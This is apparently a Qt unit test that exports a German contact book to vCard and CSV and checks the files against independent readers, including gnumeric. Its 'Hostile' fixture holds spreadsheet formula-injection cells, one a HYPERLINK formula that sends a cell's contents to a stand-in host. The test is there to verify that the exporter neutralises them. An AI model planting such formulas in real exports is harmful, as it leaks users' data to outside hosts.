/*
 * Exports a fixed book, has the script read_back.py read the file with another program, and
 * compares the JSON it prints with what should be seen. The data slots choose reader, format and
 * encoding; each test writes its export into a temporary directory, runs READ_BACK and goes
 * through the entries in book order. Expected belongs to Book by index, so the two lists have to
 * be changed together. If the interpreter does not start, or the script ends with exit code 77,
 * the test is skipped and not failed.
 */
#include "ContactExport.h"
#include "CsvWriter.h"
#include "VCardReader.h"

#include <QFile>
#include <QJsonArray>
#include <QJsonDocument>
#include <QJsonObject>
#include <QProcess>
#include <QSet>
#include <QTemporaryDir>
#include <QTest>

using namespace Qt::StringLiterals;

Q_DECLARE_METATYPE(ContactExport::Format)

namespace {

// Debian's interpreter: the readers are installed for it, not for any other
// python3 on the path.
QString python()
{
    return QFile::exists(u"/usr/bin/python3"_s) ? u"/usr/bin/python3"_s : u"python3"_s;
}

// What read_back.py found in `file`, or a failed QVERIFY / QSKIP.
#define READ_BACK(result, ...)                                                                     \
    QJsonDocument result;                                                                          \
    do {                                                                                           \
        QProcess process;                                                                          \
        process.start(python(),                                                                    \
                      QStringList{QStringLiteral(ORDALIS_CONTACTS_TEST_DIR "/read_back.py")} +     \
                          QStringList{__VA_ARGS__});                                               \
        if (!process.waitForStarted())                                                             \
            QSKIP("no python3");                                                                   \
        QVERIFY(process.waitForFinished(60000));                                                   \
        if (process.exitCode() == 77)                                                              \
            QSKIP(process.readAllStandardError().constData());                                     \
        QVERIFY2(process.exitCode() == 0, process.readAllStandardError().constData());             \
        result = QJsonDocument::fromJson(process.readAllStandardOutput());                         \
        QVERIFY(result.isArray());                                                                 \
    } while (false)

// A missing key or a value that is no array gives an empty list, because toArray() then returns an
// empty array.
QStringList strings(const QJsonValue& value)
{
    QStringList list;
    for (const QJsonValue& item : value.toArray())
        list.append(item.toString());
    return list;
}

// Returns the path, or an empty string if the file could not be opened or took fewer bytes than
// given; callers check for that. The file is closed on return, so a reader started afterwards
// finds all of it.
QString written(const QString& path, const QByteArray& bytes)
{
    QFile file(path);
    if (!file.open(QIODevice::WriteOnly) || file.write(bytes) != bytes.size())
        return {};
    return path;
}

// One telephone number with its kind split off: "040 9 (Fax Büro)" is the number "040 9" with the
// types FAX and WORK.
struct Phone
{
    QString number;
    QStringList types; // the reader sees at least these
};

// What every reader should see of an entry.
struct Seen
{
    QString prefix;
    QString given;
    QString family;
    QList<Phone> phones;
    QStringList emails;
    // Empty if the card must have no address at all. Otherwise it has four items, with an empty
    // one for a missing country.
    QStringList address; // street, postcode, city, country
    int month = 0;       // of the birthday; 0 for none
    int day = 0;
    int year = 0; // 0 for none
};

// The book as a German user keeps it: titles, particles, "Nachname,
// Vorname", the kinds of numbers in German words, addresses on one line and
// on two, birthdays without a year, an e-mail address inside the note, and
// two entries with the same five cells.
const QList<Contact> Book = {
    {u"Dr. Luisa Fuß"_s, u"0170 1234567 (Handy); 030 123 (Arbeit); 040 9 (Fax Büro)"_s,
     u"Lindenweg 9, 10115 Berlin, Deutschland"_s, u"01.05.1980"_s,
     u"Notiz zuerst\r\nE-Mail: luisa.fuss@example.de"_s},
    {u"Anna-Lena von der Heide"_s, u"089 5 (geschäftlich); 0211 7 (zu Hause)"_s,
     u"Am Bürgerpark 12\r\n28209 Bremen"_s, u"29.02."_s, u"Kollegin\r\nanna-lena@heide.example"_s},
    {u"Mustermann, Erika"_s,
     u"+49 30 1234567 (mobil); 030 9 (Festnetz)"_s,
     u"Rue 1, 75001 Paris, Frankreich"_s,
     u"24.12."_s,
     {}},
    {u"Jürgen Müßig"_s,
     u"0170 2"_s,
     {},
     {},
     u"Ein langer Text mit Umlauten äöüÄÖÜß der über mehrere Zeilen geht: Grüße aus Köln "
     u"und Düsseldorf übermorgen"_s},
    {u"Jürgen Müßig"_s,
     u"0170 2"_s,
     {},
     {},
     u"Ein langer Text mit Umlauten äöüÄÖÜß der über mehrere Zeilen geht: Grüße aus Köln "
     u"und Düsseldorf übermorgen"_s},
};

// Entry i is what Book[i] has to look like to a reader. "Mustermann, Erika" is turned round into
// given and family name, the particles in "von der Heide" stay with the family name, and
// "Festnetz" counts as HOME. Members left out at the end keep their defaults, so "29.02." has the
// year 0.
const QList<Seen> Expected = {
    {u"Dr."_s,
     u"Luisa"_s,
     u"Fuß"_s,
     {{u"0170 1234567"_s, {u"CELL"_s}},
      {u"030 123"_s, {u"WORK"_s}},
      {u"040 9"_s, {u"FAX"_s, u"WORK"_s}}},
     {u"luisa.fuss@example.de"_s},
     {u"Lindenweg 9"_s, u"10115"_s, u"Berlin"_s, u"Deutschland"_s},
     5,
     1,
     1980},
    {{},
     u"Anna-Lena"_s,
     u"von der Heide"_s,
     {{u"089 5"_s, {u"WORK"_s}}, {u"0211 7"_s, {u"HOME"_s}}},
     {u"anna-lena@heide.example"_s},
     {u"Am Bürgerpark 12"_s, u"28209"_s, u"Bremen"_s, {}},
     2,
     29},
    {{},
     u"Erika"_s,
     u"Mustermann"_s,
     {{u"+49 30 1234567"_s, {u"CELL"_s}}, {u"030 9"_s, {u"HOME"_s}}},
     {},
     {u"Rue 1"_s, u"75001"_s, u"Paris"_s, u"Frankreich"_s},
     12,
     24},
    {{}, u"Jürgen"_s, u"Müßig"_s, {{u"0170 2"_s, {}}}, {}, {}},
    {{}, u"Jürgen"_s, u"Müßig"_s, {{u"0170 2"_s, {}}}, {}, {}},
};

// A birthday as `reader` gives it ("yyyy-MM-dd", "--MM-dd" or the text of
// the card): what each of them makes of a date without a year.
QString birthdayAsRead(const QString& reader, const QString& version, const Seen& seen)
{
    // Both parts are padded to two digits: month 5 and day 1 give "05-01".
    const QString day =
        u"%1-%2"_s.arg(seen.month, 2, 10, QChar(u'0')).arg(seen.day, 2, 10, QChar(u'0'));
    // An empty text also stands for a missing "bday" in the JSON, since toString() gives the same
    // for both.
    if (seen.month == 0)
        return {};
    if (seen.year != 0)
        return QString::number(seen.year) + u'-' + day;
    // 1604 was a leap year, so 29 February stays a valid date: "1604-02-29". vobject's result also
    // shows the parameter that marks the year as left out.
    if (version != u"4.0") {
        // Apple's stand-in year, which the readers show as the year.
        const QString date = u"1604-"_s + day;
        return reader == u"vobject" ? date + u" X-APPLE-OMIT-YEAR=1604"_s : date;
    }
    // The 4.0 card has the date without a hyphen between month and day, "--0229", and vobject
    // passes it on like that. The copy is needed because remove() changes the string it is called
    // on.
    if (reader == u"vobject")
        return u"--"_s + QString(day).remove(u'-');
    // Evolution reads no date without a year in 4.0; khard takes one as
    // 1900, which has no 29 February.
    if (reader == u"evolution" || (reader == u"khard" && seen.month == 2 && seen.day == 29))
        return {};
    return u"--"_s + day;
}

} // namespace

// The exports as programs Ordalis had no hand in read them: python3-vobject,
// khard's address book and Evolution's contact library for vCards, Python's
// csv module and gnumeric for CSV.
class TestIndependentReaders : public QObject
{
    Q_OBJECT

private Q_SLOTS:
    void vCard_data();
    void vCard();
    void csv_data();
    void csv();
    void spreadsheet_data();
    void spreadsheet();
};

void TestIndependentReaders::vCard_data()
{
    QTest::addColumn<QString>("reader");
    QTest::addColumn<ContactExport::Format>("format");
    QTest::addColumn<QString>("version");

    const QList<std::pair<ContactExport::Format, QString>> formats = {
        {ContactExport::Format::VCard21, u"2.1"_s},
        {ContactExport::Format::VCard30, u"3.0"_s},
        {ContactExport::Format::VCard40, u"4.0"_s},
    };
    // Three readers times three formats, less khard with 2.1, make eight rows. The version goes
    // along as text for birthdayAsRead() and the row names.
    for (const QString& reader : {u"vobject"_s, u"khard"_s, u"evolution"_s}) {
        for (const auto& [format, version] : formats) {
            // khard reads 3.0 and 4.0 only: no quoted-printable.
            if (reader == u"khard" && format == ContactExport::Format::VCard21)
                continue;
            QTest::newRow(qPrintable(reader + u' ' + version)) << reader << format << version;
        }
    }
}

void TestIndependentReaders::vCard()
{
    QFETCH(QString, reader);
    QFETCH(ContactExport::Format, format);
    QFETCH(QString, version);

    // The directory is deleted with this object, which therefore has to live until the reader has
    // finished.
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QByteArray bytes = ContactExport::bytes(Book, format);
    const QString path = written(dir.filePath(u"export.vcf"_s), bytes);
    QVERIFY(!path.isEmpty());

    // Declares document and fills it. This has to be a macro: QSKIP and QVERIFY return from the
    // function they stand in, and that must be the test slot itself.
    READ_BACK(document, reader, path);
    const QJsonArray cards = document.array();
    // khard leaves out a card without a UID or with another card's.
    QCOMPARE(cards.size(), Book.size());
    const VCardReader::Result own = VCardReader::read(bytes);
    QSet<QString> uids;
    // Card i is held against Book[i] and Expected[i], so the reader has to keep the order of the
    // book. The size check above keeps the index in range.
    for (qsizetype i = 0; i < cards.size(); ++i) {
        const QJsonObject card = cards[i].toObject();
        const Seen& seen = Expected[i];
        // Goes into every failure message, so that a failed check shows the whole card as the
        // reader saw it.
        const QByteArray row = QByteArray::number(i) + ": " + QJsonDocument(card).toJson();
        const QString uid = card[u"uid"].toString();
        QVERIFY2(!uid.isEmpty(), row.constData());
        uids.insert(uid);

        // vobject reads 2.1 values as 3.0 text and ends them at a comma,
        // which 2.1 leaves unescaped.
        const QString fn = reader == u"vobject" && version == u"2.1"
                               ? Book[i].name.section(u',', 0, 0)
                               : Book[i].name;
        // The cut matters for one entry only: "Mustermann, Erika" is expected as "Mustermann".
        QVERIFY2(card[u"fn"].toString() == fn, row.constData());
        QVERIFY2(card[u"prefix"].toString() == seen.prefix, row.constData());
        QVERIFY2(card[u"given"].toString() == seen.given, row.constData());
        QVERIFY2(card[u"family"].toString() == seen.family, row.constData());

        const QJsonArray tels = card[u"tel"].toArray();
        // The numbers of an entry differ from each other, so equal counts and a match for every
        // expected number mean that none is left over.
        QVERIFY2(tels.size() == seen.phones.size(), row.constData());
        for (qsizetype t = 0; t < tels.size(); ++t) {
            // khard lists the numbers by kind.
            const auto match = std::find_if(tels.begin(), tels.end(), [&](const QJsonValue& tel) {
                return tel.toObject()[u"number"].toString() == seen.phones[t].number;
            });
            QVERIFY2(match != tels.end(), row.constData());
            const QStringList types = strings(match->toObject()[u"types"]);
            for (const QString& type : seen.phones[t].types)
                QVERIFY2(types.contains(type), row.constData());
        }
        QVERIFY2(strings(card[u"email"]) == seen.emails, row.constData());

        const QJsonArray adrs = card[u"adr"].toArray();
        // An entry without an address must not yield an empty one.
        QVERIFY2(adrs.size() == (seen.address.isEmpty() ? 0 : 1), row.constData());
        if (!seen.address.isEmpty()) {
            const QJsonObject adr = adrs[0].toObject();
            QVERIFY2((QStringList{adr[u"street"].toString(), adr[u"code"].toString(),
                                  adr[u"city"].toString(), adr[u"country"].toString()}) ==
                         seen.address,
                     row.constData());
        }
        QVERIFY2(card[u"bday"].toString() == birthdayAsRead(reader, version, seen),
                 row.constData());
        // The note is the whole info cell. A line with an e-mail address stays in it, although the
        // address is also given as "email". Line ends arrive as a single line feed.
        QString note = Book[i].info;
        note.replace(u"\r\n"_s, u"\n"_s);
        QVERIFY2(card[u"note"].toString() == note, row.constData());
    }
    // One UID per card, the one Ordalis itself reads.
    QCOMPARE(uids.size(), Book.size());
    for (const VCard& card : own.cards) {
        const auto uid = std::find_if(card.begin(), card.end(), [](const VCardProperty& property) {
            return property.name == u"UID";
        });
        QVERIFY(uid != card.end());
        QVERIFY(uids.contains(uid->value));
    }
}

namespace {

// Cells a spreadsheet would take for formulas, and numbers it must not.
const QList<Contact> Hostile = {
    {u"=HYPERLINK(\"http://x.example/?\"&A1;\"Klick\")"_s, u"+49 30 1234567"_s, u"\t=1+1"_s,
     u"unbekannt"_s, u"'=2\r\n@SUM(A1)"_s},
    {u"\t=1+1 Müller"_s, u"-5"_s, u" @x, 10115 =1+1"_s, u"-"_s, u"+1+A1"_s},
};

} // namespace

void TestIndependentReaders::csv_data()
{
    QTest::addColumn<ContactExport::Format>("format");
    QTest::addColumn<QString>("encoding");

    // The second column names Python codecs. utf-8-sig takes off the byte-order mark, which would
    // otherwise stick to the first header field.
    QTest::newRow("Windows-1252") << ContactExport::Format::CsvWindows1252 << u"cp1252"_s;
    QTest::newRow("UTF-8 with BOM") << ContactExport::Format::CsvUtf8 << u"utf-8-sig"_s;
}

void TestIndependentReaders::csv()
{
    QFETCH(ContactExport::Format, format);
    QFETCH(QString, encoding);

    // The order counts: Book fills the indexes 0 to 4, so the entries of Hostile are 5 and 6 in
    // the checks below.
    QList<Contact> contacts = Book + Hostile;
    contacts.append({u"\"Zitat\"; Semikolon"_s, {}, {}, {}, u"a\r\n\r\nb"_s});
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString path =
        written(dir.filePath(u"export.csv"_s), ContactExport::bytes(contacts, format));
    QVERIFY(!path.isEmpty());

    READ_BACK(document, u"csv"_s, path, encoding);
    const QJsonArray rows = document.array();
    QCOMPARE(rows.size(), contacts.size() + 1);
    const QStringList header = CsvWriter::header();
    QCOMPARE(strings(rows[0]), header);
    // Row 0 is the header, so contact i stands in row i + 1. CsvWriter::fields() gives the fields
    // with their guards, which is also how a plain CSV reader sees them.
    for (qsizetype i = 0; i < contacts.size(); ++i)
        QCOMPARE(strings(rows[i + 1]), CsvWriter::fields(contacts[i]));
    // Takes the index of the contact, not of the row, and adds the one for the header itself.
    auto field = [&](qsizetype row, const char16_t* column) {
        return strings(rows[row + 1]).at(header.indexOf(QString::fromUtf16(column)));
    };
    QCOMPARE(field(0, u"Vorname"), u"Luisa"_s);
    QCOMPARE(field(0, u"Nachname"), u"Fuß"_s);
    QCOMPARE(field(0, u"PLZ"), u"10115"_s);
    QCOMPARE(field(0, u"Land"), u"Deutschland"_s);
    QCOMPARE(field(0, u"E-Mail"), u"luisa.fuss@example.de"_s);
    QCOMPARE(field(1, u"Nachname"), u"von der Heide"_s);
    QCOMPARE(field(1, u"Ort"), u"Bremen"_s);
    QCOMPARE(field(1, u"E-Mail"), u"anna-lena@heide.example"_s);
    QCOMPARE(field(5, u"Name"), u"'=HYPERLINK(\"http://x.example/?\"&A1;\"Klick\")"_s);
    // This name has no blank to split at, so all of it is the family name, and the apostrophe is
    // there in both columns.
    QCOMPARE(field(5, u"Nachname"), field(5, u"Name"));
    QCOMPARE(field(5, u"Telefon"), u"+49 30 1234567"_s);
    // "\t=1+1 Müller" splits into "=1+1" and "Müller". Only the given name needs a guard of its
    // own.
    QCOMPARE(field(6, u"Nachname"), u"Müller"_s);
    QCOMPARE(field(6, u"Vorname"), u"'=1+1"_s);
}

void TestIndependentReaders::spreadsheet_data()
{
    // Columns and rows go into the table of the test that is running, so this gives spreadsheet()
    // the same two rows.
    csv_data();
}

// gnumeric evaluates every cell that starts with "=": it finds no formula,
// and the five cells read as they stand in the book.
void TestIndependentReaders::spreadsheet()
{
    QFETCH(ContactExport::Format, format);
    QFETCH(QString, encoding);

    const QList<Contact> contacts = Book + Hostile;
    QTemporaryDir dir;
    QVERIFY(dir.isValid());
    const QString path =
        written(dir.filePath(u"export.csv"_s), ContactExport::bytes(contacts, format));
    QVERIFY(!path.isEmpty());

    READ_BACK(document, u"gnumeric"_s, path, encoding);
    const QJsonArray rows = document.array();
    QCOMPARE(rows.size(), contacts.size() + 1);
    for (qsizetype r = 1; r < rows.size(); ++r) {
        const QJsonArray cells = rows[r].toArray();
        const Contact& contact = contacts[r - 1];
        // In the order of the first five columns. The derived columns after them are only checked
        // for formulas.
        const QString cellTexts[] = {contact.name, contact.telefon, contact.adresse,
                                     contact.geburtstag, contact.info};
        for (qsizetype c = 0; c < cells.size(); ++c) {
            const QJsonObject cell = cells[c].toObject();
            const QByteArray where = QByteArray::number(r) + "/" + QByteArray::number(c) + ": " +
                                     QJsonDocument(cell).toJson(QJsonDocument::Compact);
            QVERIFY2(cell[u"kind"].toString() != u"formula", where.constData());
            // A cell that gnumeric took for something other than text, as it may a date or "-5",
            // need not read as written and is not compared. The text is held against the contact's
            // own cell, so a guard apostrophe must no longer show.
            if (c < 5 && cell[u"kind"].toString() == u"text") {
                QString text = cellTexts[c];
                text.replace(u"\r\n"_s, u"\n"_s);
                QVERIFY2(cell[u"text"].toString() == text, where.constData());
            }
        }
    }
    // Telephone numbers stay as written, not as numbers.
    const QJsonObject phone = rows[Book.size() + 1].toArray()[1].toObject();
    // Row Book.size() + 1 is the first entry of Hostile, after the header and the five of Book,
    // and cell 1 is its telephone number. The loop above would accept a number there; this does
    // not.
    QCOMPARE(phone[u"kind"].toString(), u"text"_s);
    QCOMPARE(phone[u"text"].toString(), u"+49 30 1234567"_s);
}

QTEST_GUILESS_MAIN(TestIndependentReaders)
#include "tst_independentreaders.moc"
